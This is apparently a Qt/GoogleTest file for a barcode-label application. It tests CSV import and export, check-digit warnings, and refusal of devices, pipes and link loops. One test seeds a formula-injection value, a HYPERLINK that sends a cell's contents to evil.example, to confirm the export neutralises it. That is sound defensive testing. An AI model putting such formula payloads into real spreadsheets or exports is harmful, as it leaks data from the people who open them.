// Record files and check digits, driven through the real window: "导入…" and
// "导出…" with their dialogs, the red barcodes, "修正校验位" and the question
// before printing. The sqlcipher command-line tool judges what is stored.
#include <sys/stat.h>

#include <QHelpEvent>
#include <QLabel>
#include <QProcess>
#include <QStringEncoder>
#include <QTest>
#include <QToolTip>
#include <QTreeWidgetItemIterator>

#include "MainWindowFixture.h"
#include "SmallFileSystem.h"
#include "app/CsvImportDialog.h"
#include "platform/FileQuestions.h"

namespace {

// Fixture that drives "导入…" and "导出…" through the window and reads storage back with the sqlcipher
// tool. The fields previewed, warned and categoryAnswer carry what the dialogs showed, or should
// be answered, between the helpers and the tests.
class RecordFiles : public MainWindowFixture {
 protected:
  // Writes the bytes exactly as given, with no text encoding applied, so a test fixes the file's
  // encoding itself, as the GB18030 case does. A failed open fails the test.
  void WriteFile(const QString &name, const QByteArray &bytes) {
    QFile f(dir.filePath(name));
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write(bytes);
  }
  // Runs SQL directly on the data module's database, bypassing the window, to prepare rows such as
  // ones with wrong check digits.
  void Execute(const QString &sql) { dm->BenDataBase.Execute(sql); }
  // Answers whatever the command asks, as a person would: the file question
  // gets the file name, the category question categoryAnswer (empty:
  // "取消"), the preview "确定" (Return) or "取消".
  void Answering(const QString &path, bool ok, const std::function<void()> &command) {
    // Every file question is answered with path. The previous handler is kept and put back once
    // command returns.
    const platform::FileQuestionHandler kept =
        platform::SetFileQuestionHandler([&](const platform::FileQuestion &) { return path; });
    // command blocks inside a modal dialog's own event loop, so a timer polling every 10 ms is
    // what finds and answers each dialog. Without it the test would hang on the first modal.
    QTimer responder;
    responder.setInterval(10);
    QObject::connect(&responder, &QTimer::timeout, [&] {
      QWidget *modal = QApplication::activeModalWidget();
      // An empty categoryAnswer presses BitBtn2 ("取消"); any other text is typed into Edit1 and
      // confirmed with BitBtn1.
      if (auto *d = qobject_cast<app::TlabelAdForm1 *>(modal)) {
        d->Edit1->setText(categoryAnswer);
        (categoryAnswer.isEmpty() ? d->BitBtn2 : d->BitBtn1)->click();
      } else if (auto *d = qobject_cast<app::TCsvImportDialog *>(modal)) {
        // The summary and warnings are copied before the dialog closes, so the tests can read them
        // after Import returns. A hidden warnings label counts as no warning.
        previewed = d->Summary->text();
        warned = d->Warnings->isHidden() ? QString() : d->Warnings->text();
        // ok chooses how the preview closes: Return on OkButton confirms, a mouse click on
        // CancelButton refuses.
        if (ok)
          QTest::keyClick(d->OkButton, Qt::Key_Return);
        else
          QTest::mouseClick(d->CancelButton, Qt::LeftButton);
      }
    });
    responder.start();
    // Runs synchronously while the responder answers dialogs. The responder stops when it goes out
    // of scope at the end of this helper.
    command();
    platform::SetFileQuestionHandler(kept);
  }
  // "导入…" on the page "直接编辑".
  void Import(const QString &path, bool ok = true) {
    // Page 1 of PageControl1 holds the import and export buttons.
    window->PageControl1->setCurrentIndex(1);
    // Cleared so that a file refused before its preview leaves previewed empty, which the tests
    // check. warned is not cleared and keeps its last value until a preview appears.
    previewed.clear();
    Answering(path, ok, [this] { QTest::mouseClick(window->ImportButton, Qt::LeftButton); });
  }
  // Unlike Import, every dialog is confirmed and previewed is left as it was.
  void Export(const QString &path) {
    window->PageControl1->setCurrentIndex(1);
    Answering(path, true, [this] { QTest::mouseClick(window->ExportButton, Qt::LeftButton); });
  }
  // Rows after the six seed rows as the sqlcipher tool reads them from the
  // keyed file: every text column in hex, so line breaks and commas survive.
  QStringList StoredBySqlcipher(const QString &where = "ID>6") {
    QProcess p;
    p.start("sqlcipher", {dm->DatabasePath()});
    // The columns are joined with commas into one result column per row. Hex keeps commas and line
    // breaks inside texts from splitting the line.
    p.write(
        "PRAGMA key='8142';\n.headers off\n.mode list\n"
        "select hex(bintype)||','||hex(demoName)||','||hex(barcode)||','||hex(labdi)||','||"
        "hex(cName)||','||hex(danjain)||','||yesprn||','||printzan from Labeldemo where " +
        where.toUtf8() + " order by ID;\n");
    p.closeWriteChannel();
    // On a timeout, a single message is returned so that any comparison fails and shows why.
    if (!p.waitForFinished(20000)) return {"sqlcipher did not finish"};
    QStringList rows;
    for (const QByteArray &line : p.readAllStandardOutput().split('\n')) {
      if (line.trimmed().isEmpty() || line.trimmed() == "ok") continue;
      const QList<QByteArray> f = line.trimmed().split(',');
      QStringList texts;
      // The first six fields are hex-decoded as UTF-8. yesprn and printzan arrive unencoded and
      // are used as they are. All fields are joined with '|'.
      for (int i = 0; i < 6 && i < f.size(); ++i)
        texts << QString::fromUtf8(QByteArray::fromHex(f[i]));
      for (int i = 6; i < f.size(); ++i) texts << QString::fromUtf8(f[i]);
      rows << texts.join("|");
    }
    return rows;
  }
  QString previewed, warned, categoryAnswer;
};

// The file has no 分类 column, so the rows go into the selected 成衣类. The expected rows show the
// quoted comma and the CRLF inside quotes kept, the doubled quotes turned into one quote, an empty
// 标题 stored as "-", an empty 打印数量 stored as 0, and the final ';' stored as the full-width '；'.
TEST_F(RecordFiles, Gb18030FileWithQuotedCommasAndLineBreaksImportsExactly) {
  const QString text = QStringLiteral(
      "模板名,条形码数据,标题(第一行),品名(第三行),单价(最后行),打印,打印数量\r\n"
      "衬衣,6901028095884,\"标题,带逗号\",\"品名:衬衣\r\n第二行\",单价:¥12.50;,Y,3\r\n"
      "\"裤子 \"\"大号\"\"\",123456780,,品名:裤子,单价:30,N,\r\n");
  QStringEncoder gb("GB18030");
  WriteFile("gb.csv", gb.encode(text));
  Select(Find("成衣类"));
  Import(dir.filePath("gb.csv"));
  EXPECT_NE(previewed.indexOf("GB18030"), -1) << previewed.toStdString();
  EXPECT_NE(previewed.indexOf("共有 2 条记录"), -1) << previewed.toStdString();
  EXPECT_EQ(
      StoredBySqlcipher(),
      (QStringList{"成衣类|衬衣|6901028095884|标题,带逗号|品名:衬衣\r\n第二行|单价:¥12.50；|Y|3",
                   "成衣类|裤子 \"大号\"|123456780|-|品名:裤子|单价:30|N|0"}));
  // The tree and the grid show the new rows at once.
  EXPECT_NE(Find("成衣类", "裤子 \"大号\""), nullptr);
  // Five grid rows: the category's three seed rows plus the two imported ones.
  EXPECT_EQ(window->FlatduDBGrid1->model()->rowCount(), 5);
  EXPECT_TRUE(boxes.contains("提示：|已导入 2 条记录。")) << boxes.join("\n").toStdString();
}

// Fifty rows, and only i == 37 has "abc" as its count. Its file line is 1 (header) + 37 + 1 = 39,
// which is the row the message must name. The whole file is refused, with no preview and nothing
// stored.
TEST_F(RecordFiles, OneBadRowStoresNothingAndNamesTheRow) {
  QByteArray bytes = "模板名,条形码数据,打印数量\n";
  for (int i = 0; i < 50; ++i)
    bytes += "t" + QByteArray::number(i) + ",6901028095884," + (i == 37 ? "abc" : "1") + "\n";
  WriteFile("bad.csv", bytes);
  Select(Find("电脑类"));
  Import(dir.filePath("bad.csv"));
  EXPECT_TRUE(previewed.isEmpty()) << "no preview for a refused file";
  EXPECT_TRUE(StoredBySqlcipher().isEmpty());
  ASSERT_FALSE(boxes.isEmpty());
  EXPECT_NE(boxes.last().indexOf("第 39 行“打印数量”"), -1) << boxes.last().toStdString();
  EXPECT_NE(boxes.last().indexOf("一条记录也没有导入"), -1);
}

// With the root selected there is no category to use, so the category question comes first. An
// empty categoryAnswer cancels it before any preview appears.
TEST_F(RecordFiles, CancelledPreviewStoresNothingAndNoCategoryAsks) {
  WriteFile("plain.csv", "demoName,barcode\nx,1\n");
  Select(Root());
  Import(dir.filePath("plain.csv"));  // the question for a category, cancelled
  EXPECT_TRUE(previewed.isEmpty());
  EXPECT_TRUE(StoredBySqlcipher().isEmpty());
  categoryAnswer = "新分类";
  // The category is given, but the preview is cancelled with ok false. The summary names the
  // category and still nothing is stored.
  Import(dir.filePath("plain.csv"), false);  // a category, then "取消" in the preview
  EXPECT_NE(previewed.indexOf("新分类"), -1) << previewed.toStdString();
  EXPECT_TRUE(StoredBySqlcipher().isEmpty());
  Import(dir.filePath("plain.csv"));
  // English headers are accepted. The absent texts are stored as "-", yesprn as N and printzan as
  // 0.
  EXPECT_EQ(StoredBySqlcipher(), QStringList{"新分类|x|1|-|-|-|N|0"});
  EXPECT_NE(Find("新分类", "x"), nullptr);
}

// With the root selected, all six seed rows are exported. The file starts with a UTF-8 BOM and
// this column order.
TEST_F(RecordFiles, ExportThenImportGivesTheSameRows) {
  Select(Root());
  const QString path = dir.filePath("out.csv");
  Export(path);
  QFile f(path);
  ASSERT_TRUE(f.open(QIODevice::ReadOnly));
  const QByteArray bytes = f.readAll();
  EXPECT_TRUE(bytes.startsWith("\xEF\xBB\xBF打印,打印数量,模板名,条形码数据,标题(第一行)"));
  const QStringList before = Table("cName");
  Import(path);
  const QStringList after = Table("cName");
  // The import appends the six rows again, giving twelve. The last six listings must equal the
  // original six.
  ASSERT_EQ(after.size(), 12);
  EXPECT_EQ(after.mid(6), before) << "the six seed rows again, categories and texts as they were";
}

TEST_F(RecordFiles, AnExportOntoAFullDiskKeepsTheOldFileAndSaysSo) {
  const QString small = dir.filePath("small");
  // A 64 KiB tmpfs. The test is skipped where one cannot be mounted.
  const SmallFileSystem fileSystem(small, "64k");
  if (!fileSystem.Mounted())
    GTEST_SKIP() << "cannot mount a small tmpfs here: " << fileSystem.Error();
  const QString path = small + "/标签记录.csv";
  {
    QFile old(path);
    ASSERT_TRUE(old.open(QIODevice::WriteOnly));
    old.write("old export\r\n");
    ASSERT_TRUE(old.flush());
    QFile filler(small + "/filler");
    // Unbuffered, so each write reaches the filesystem and a full disk shows in the return value.
    // Writes of 4096 bytes come first, then single bytes, until no byte fits.
    ASSERT_TRUE(filler.open(QIODevice::WriteOnly | QIODevice::Unbuffered));
    while (filler.write(QByteArray(4096, 'f')) == 4096) {
    }
    while (filler.write("f", 1) == 1) {
    }
  }
  Select(Root());
  ASSERT_EQ(dm->labelZQuery1.RecordCount(), 6);
  boxes.clear();
  Export(path);
  QFile f(path);
  ASSERT_TRUE(f.open(QIODevice::ReadOnly));
  // The failed export left the old file's bytes untouched. The listing includes hidden files, so
  // no leftover temporary file may remain beside it.
  EXPECT_EQ(f.readAll(), "old export\r\n");
  ASSERT_EQ(boxes.size(), 1) << boxes.join("\n").toStdString();
  EXPECT_TRUE(boxes[0].contains("导出失败") && boxes[0].contains(path)) << boxes[0].toStdString();
  EXPECT_EQ(QDir(small).entryList(QDir::Files | QDir::Hidden),
            (QStringList{"filler", "标签记录.csv"}));
  // Room again: the same export is written whole.
  QFile::remove(small + "/filler");
  boxes.clear();
  Export(path);
  // f is closed and reopened to read the newly written file from its start.
  f.close();
  ASSERT_TRUE(f.open(QIODevice::ReadOnly));
  // Seven CRLFs: one header line and six rows.
  EXPECT_EQ(f.readAll().count("\r\n"), 7) << "a header and six rows";
  ASSERT_EQ(boxes.size(), 1);
  EXPECT_TRUE(boxes[0].contains("已导出 6 条记录")) << boxes[0].toStdString();
}

// "导出…" writes only ordinary files it may write: a device, a FIFO, a loop
// of links and a read-only file are refused and left as they were.
TEST_F(RecordFiles, AnExportNeverReplacesWhatIsNotAWritableFile) {
  const QString at = dir.filePath("targets");
  ASSERT_TRUE(QDir().mkdir(at));
  // /dev/null is only read with stat, to copy its device number into a node made inside the test
  // directory.
  struct stat null {};
  // A device like /dev/null, made here (root only): /dev is only looked at.
  const bool device =
      ::geteuid() == 0 && ::stat("/dev/null", &null) == 0 &&
      ::mknod(QFile::encodeName(at + "/null.csv").constData(), S_IFCHR | 0666, null.st_rdev) == 0;
  ASSERT_EQ(::mkfifo(QFile::encodeName(at + "/fifo.csv").constData(), 0600), 0);
  // Two links that point at each other, so resolving either never ends in a file.
  ASSERT_EQ(::symlink("loop2.csv", QFile::encodeName(at + "/loop1.csv").constData()), 0);
  ASSERT_EQ(::symlink("loop1.csv", QFile::encodeName(at + "/loop2.csv").constData()), 0);
  {
    QFile f(at + "/readonly.csv");
    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
    f.write("kept");
  }
  ASSERT_EQ(::chmod(QFile::encodeName(at + "/readonly.csv").constData(), 0444), 0);
  // lstat does not follow links. The octal mode plus the size catch any replacement, change of
  // type or change of size. The result of lstat is not checked.
  const auto kind = [](const QString &path) {
    struct stat st {};
    ::lstat(QFile::encodeName(path).constData(), &st);
    return QString::number(st.st_mode, 8) + "/" + QString::number(st.st_size);
  };
  Select(Root());
  for (const char *name : {"null.csv", "fifo.csv", "loop1.csv", "readonly.csv"}) {
    if (!device && QString(name) == "null.csv") continue;
    // Names the current target in any failure message.
    SCOPED_TRACE(name);
    const QString path = at + "/" + name;
    const QString before = kind(path);
    boxes.clear();
    Export(path);
    EXPECT_EQ(kind(path), before);
    ASSERT_EQ(boxes.size(), 1) << boxes.join("\n").toStdString();
    EXPECT_TRUE(boxes[0].contains("导出失败")) << boxes[0].toStdString();
  }
  QFile kept(at + "/readonly.csv");
  ASSERT_TRUE(kept.open(QIODevice::ReadOnly));
  EXPECT_EQ(kept.readAll(), "kept");
  // null (when made), fifo, loop1, loop2 and readonly: five entries or four. Any extra entry would
  // be a leftover from an export.
  EXPECT_EQ(QDir(at)
                .entryList(QDir::AllEntries | QDir::Hidden | QDir::System | QDir::NoDotAndDotDot)
                .size(),
            device ? 5 : 4);
}

TEST_F(RecordFiles, WrongCheckDigitShowsRedWithTipAndIsFixedForSelectedRows) {
  // The correct check digit for 690102809588 is 4, so its last digit here is wrong. ID 2 gets a
  // wrong 12-digit code.
  Execute("update Labeldemo set barcode='6901028095881' where ID=1");
  Execute("update Labeldemo set barcode='036000291450' where ID=2");
  Select(Find("成衣类"));
  window->PageControl1->setCurrentIndex(1);
  window->show();
  platform::DataGrid *grid = window->FlatduDBGrid1;
  QApplication::processEvents();
  // Column 3 of the grid holds the barcode.
  const QRect cell = grid->visualRect(grid->model()->index(0, 3));
  // Row 1 is the highlighted record, drawn in the highlight's colours; row 2
  // shows the red text as the shop owner sees it.
  const QRect second = grid->visualRect(grid->model()->index(1, 3));
  // Counts strongly red pixels in row 2's barcode cell. Row 1 is current and drawn in highlight
  // colours, so only row 2 can show the red.
  const QImage shot = grid->viewport()->grab().toImage();
  int red = 0;
  for (int x = second.left(); x <= second.right(); ++x)
    for (int y = second.top(); y <= second.bottom(); ++y) {
      const QColor c = shot.pixelColor(x, y);
      if (c.red() > 180 && c.green() < 90 && c.blue() < 90) ++red;
    }
  EXPECT_GT(red, 10) << "the wrong code is not drawn in red";
  // A ToolTip help event at row 1's cell makes the grid show its tip, which QToolTip::text then
  // reads.
  QHelpEvent tip(QEvent::ToolTip, cell.center(), grid->viewport()->mapToGlobal(cell.center()));
  QApplication::sendEvent(grid->viewport(), &tip);
  EXPECT_EQ(QToolTip::text(), "校验位应为 4，扫描枪可能读不出");

  // Rows 1 and 2 selected by keyboard: click row 1, Shift+Down.
  QTest::mouseClick(grid->viewport(), Qt::LeftButton, {}, cell.center());
  QTest::keyClick(grid, Qt::Key_Down, Qt::ShiftModifier);
  // Only the two selected rows are fixed. ID 3 was not selected and already had a right check
  // digit, so it is unchanged, and the box counts 2.
  window->FixCheckDigitAction->trigger();
  EXPECT_EQ(Table("barcode", "ID<=3"),
            (QStringList{"成衣类/模板1/6901028095884", "成衣类/模板2/036000291452",
                         "成衣类/模板3/123456782"}));
  EXPECT_TRUE(boxes.contains("提示：|已修正 2 个条形码的校验位。"))
      << boxes.join("\n").toStdString();
}

TEST_F(RecordFiles, PrintingWrongCheckDigitsAsksOnceAndNoKeepsEverything) {
  // IDs 1 and 2 are marked for printing. ID 2 is then given an 8-digit code with a wrong check
  // digit.
  Execute("update Labeldemo set barcode='6901028095881', yesprn='Y' where ID in (1,2)");
  Execute("update Labeldemo set barcode='96385070' where ID=2");
  Select(Find("成衣类"));
  window->PageControl1->setCurrentIndex(1);
  // The fixture answers the next question No.
  answerNo = true;
  boxes.clear();
  QTest::mouseClick(window->BitBtn18, Qt::LeftButton);
  // One question for both bad codes, with the count 2. The No answer keeps both print marks.
  EXPECT_EQ(boxes, QStringList{"提示：|有 2 个条形码的校验位不对，扫描枪可能读不出。继续打印吗？"});
  EXPECT_EQ(Table("yesprn", "ID<=2"), (QStringList{"成衣类/模板1/Y", "成衣类/模板2/Y"}))
      << "the answer No leaves the marks as they were";
}

TEST_F(RecordFiles, ExportedFormulasAndLongTextsImportBackExactly) {
  // A supplier's formula, and texts of 63 and 66 characters that the grid
  // and the editor stored but the import refused.
  Execute(
      "update Labeldemo set cName='=HYPERLINK(\"http://evil.example/?d=\"&C3,\"点此\")', "
      "labdi='" +
      QString(63, QChar(u'标')) + "', danjain='-5' where ID=1");
  Execute("update Labeldemo set labdi='" + QString(66, QChar('x')) +
          "', cName='@SUM(A1)' where ID=2");
  Select(Find("成衣类"));
  const QString path = dir.filePath("out.csv");
  Export(path);
  QFile f(path);
  ASSERT_TRUE(f.open(QIODevice::ReadOnly));
  const QString text = QString::fromUtf8(f.readAll());
  // The exported field gets a leading apostrophe. Because it contains commas and quotes, it is
  // wrapped in quotes with every inner quote doubled.
  EXPECT_TRUE(text.contains(",\"'=HYPERLINK(\"\"http://evil.example/?d=\"\"&C3,\"\"点此\"\")\","))
      << text.toStdString();
  EXPECT_TRUE(text.contains(",'@SUM(A1),")) << text.toStdString();
  // "-5" is a plain number, so it gets no apostrophe.
  EXPECT_TRUE(text.contains(",-5,")) << "a plain number stays a number";
  Import(path);
  const QStringList before = StoredBySqlcipher("ID<=3"), after = StoredBySqlcipher("ID>6");
  ASSERT_EQ(after.size(), 3) << boxes.join("\n").toStdString();
  // The six text columns of the three imported rows must equal the originals, so the import
  // removes the apostrophe again.
  for (int i = 0; i < 3; ++i)
    EXPECT_EQ(after[i].section('|', 0, 5), before[i].section('|', 0, 5)) << "row " << i + 1;
}

TEST_F(RecordFiles, ImportWarnsOfShortBarcodesAndRefusesMangledOnes) {
  WriteFile("short.csv", "模板名,条形码数据\na,6901028095884\nb,69010280958\n");
  Select(Find("成衣类"));
  Import(dir.filePath("short.csv"));
  EXPECT_NE(warned.indexOf("第 3 行“条形码数据”：“69010280958”有 11 位数字"), -1)
      << warned.toStdString();
  EXPECT_EQ(StoredBySqlcipher().size(), 2) << "imported all the same";

  // A barcode in scientific notation refuses the whole file with no preview. The count stays at
  // the two rows from the first import.
  WriteFile("sci.csv", "模板名,条形码数据\nc,6901028095884\nd,6.90103E+12\n");
  boxes.clear();
  Import(dir.filePath("sci.csv"));
  EXPECT_TRUE(previewed.isEmpty());
  ASSERT_EQ(boxes.size(), 1);
  EXPECT_NE(boxes[0].indexOf("第 3 行“条形码数据”：“6.90103E+12”是表格软件改成科学计数法的数字"),
            -1)
      << boxes[0].toStdString();
  EXPECT_EQ(StoredBySqlcipher().size(), 2);
}

// Both /dev/zero and a FIFO with no writer are refused by their file type with a single "不是普通文件"
// box, and nothing is stored.
TEST_F(RecordFiles, ImportFromADeviceOrAPipeIsRefusedAtOnce) {
  const QString fifo = dir.filePath("pipe.csv");
  ASSERT_EQ(mkfifo(QFile::encodeName(fifo).constData(), 0600), 0);
  Select(Find("成衣类"));
  for (const QString &path : {QStringLiteral("/dev/zero"), fifo}) {
    boxes.clear();
    Import(path);
    ASSERT_EQ(boxes.size(), 1) << path.toStdString();
    EXPECT_NE(boxes[0].indexOf("不是普通文件"), -1) << boxes[0].toStdString();
  }
  EXPECT_TRUE(StoredBySqlcipher().isEmpty());
}

TEST_F(RecordFiles, GridAndEditorKeepTheSameRuleForTextsAsTheImport) {
  // The limit is tested at its edge: one character over is refused, exactly the limit is accepted.
  // The refusal text comes from StoredTextProblem so that the messages can be compared.
  const QString tooLong(store::kMaxStoredTextLength + 1, QChar('x'));
  const QString longest(store::kMaxStoredTextLength, QChar('y'));
  const QString refusal = store::StoredTextProblem("cName", tooLong);
  ASSERT_FALSE(refusal.isEmpty());

  // The grid: the text typed into 品名(第三行) of the first row.
  Select(Find("成衣类"));
  window->PageControl1->setCurrentIndex(1);
  window->show();
  ASSERT_TRUE(QTest::qWaitForWindowExposed(window.get()));
  platform::DataGrid *grid = window->FlatduDBGrid1;
  // Column 6 of row 0 is 品名. F2 must open an editor that takes focus away from the grid. Ctrl+A
  // makes the typed text replace the old value.
  auto typeIntoCell = [&](const QString &typed) {
    grid->setFocus();
    grid->setCurrentIndex(grid->model()->index(0, 6));
    QTest::keyClick(grid, Qt::Key_F2);
    QWidget *editor = QApplication::focusWidget();
    ASSERT_NE(editor, grid);
    QTest::keyClick(editor, Qt::Key_A, Qt::ControlModifier);
    QTest::keyClicks(editor, typed);
    QTest::keyClick(editor, Qt::Key_Return);
    QApplication::processEvents();
  };
  boxes.clear();
  typeIntoCell(tooLong);
  ASSERT_EQ(boxes.size(), 1);
  // The refused value is not saved and the old value stays.
  EXPECT_EQ(boxes[0], "提示：|" + refusal + "没有保存，原来的值保留不变。");
  EXPECT_EQ(Table("cName", "ID=1"), QStringList{"成衣类/模板1/品名:衣服"});
  boxes.clear();
  typeIntoCell(longest);
  EXPECT_TRUE(boxes.isEmpty()) << boxes.join("\n").toStdString();
  EXPECT_EQ(Table("cName", "ID=1"), QStringList{"成衣类/模板1/" + longest});

  // The editor: 修改 on 模板2, 品名 too long; the panel stays open.
  QTreeWidgetItem *t = Find("成衣类", "模板2");
  Select(t);
  window->BitBtn2->click();
  window->CheckBox3->setChecked(true);
  window->Edit5->setText(tooLong);
  boxes.clear();
  window->BitBtn8->click();
  ASSERT_EQ(boxes.size(), 1);
  EXPECT_EQ(boxes[0], "提示：|" + refusal + "请改短后再保存。");
  EXPECT_FALSE(window->Panel3->isHidden());
  EXPECT_EQ(Table("cName", "ID=2"), QStringList{"成衣类/模板2/品名:裤子"});
  window->Edit5->setText(longest);
  window->BitBtn8->click();
  EXPECT_TRUE(window->Panel3->isHidden());
  EXPECT_EQ(Table("cName", "ID=2"), QStringList{"成衣类/模板2/" + longest});

  // A new category's name keeps the rule too.
  Select(Root());
  const int categories = Root()->childCount();
  boxes.clear();
  // AnswerText gives the text that BitBtn1's question will receive. For bintype the limit named is
  // 255 characters, and no category is added.
  AnswerText(tooLong);
  window->BitBtn1->click();
  ASSERT_EQ(boxes.size(), 1);
  EXPECT_EQ(boxes[0],
            "提示：|" + store::StoredTextProblem("bintype", tooLong) + "请改短后再保存。");
  EXPECT_TRUE(boxes[0].contains("“分类”最多 255 个字符")) << boxes[0].toStdString();
  EXPECT_EQ(Root()->childCount(), categories);

  // And what both stored exports and imports back.
  Select(Find("成衣类"));
  // The maximum-length texts stored by the grid and the editor must survive an export and an
  // import back.
  Export(dir.filePath("long.csv"));
  Import(dir.filePath("long.csv"));
  EXPECT_EQ(Table("cName", "ID>6").mid(0, 2),
            (QStringList{"成衣类/模板1/" + longest, "成衣类/模板2/" + longest}))
      << boxes.join("\n").toStdString();
}

}  // namespace

// An import adds the nodes of its rows to the tree (a large catalogue is
// not read anew): the tree is the one a fresh build ("刷新") gives, new
// categories in their place among the others.
TEST_F(RecordFiles, AnImportGivesTheTreeAFreshBuildGives) {
  // Five rows in the categories the file names, including "A新类". The selected 家电类 is not used
  // because the file has a 分类 column.
  WriteFile("mixed.csv",
            QString("分类,模板名,条形码数据\n电脑类,平板,6901028095884\nA新类,甲,123456780\n"
                    "鞋类,跑鞋,123456781\n电脑类,显示器,123456782\n成衣类,外套,123456783\n")
                .toUtf8());
  // Lists every node by depth as indentation, then its text and its id, so both order and ids are
  // compared.
  auto tree = [this] {
    QStringList nodes;
    for (QTreeWidgetItemIterator it(window->TreeView1); *it; ++it)
      nodes << QString(TlabedemoForm1::NodeLevel(*it), ' ') + (*it)->text(0) + "#" +
                   QString::number(TlabedemoForm1::NodeId(*it));
    return nodes;
  };
  Select(Find("家电类"));
  Import(dir.filePath("mixed.csv"));
  ASSERT_TRUE(boxes.contains("提示：|已导入 5 条记录。")) << boxes.join("\n").toStdString();
  const QStringList imported = tree();
  // A full rebuild must produce exactly the tree the import built.
  window->RefreshAction->trigger();
  EXPECT_EQ(imported, tree());
  // One root, five categories and eleven templates: the six seed rows plus the five imported.
  EXPECT_EQ(imported.size(), 1 + 5 + 11) << imported.join("\n").toStdString();
}
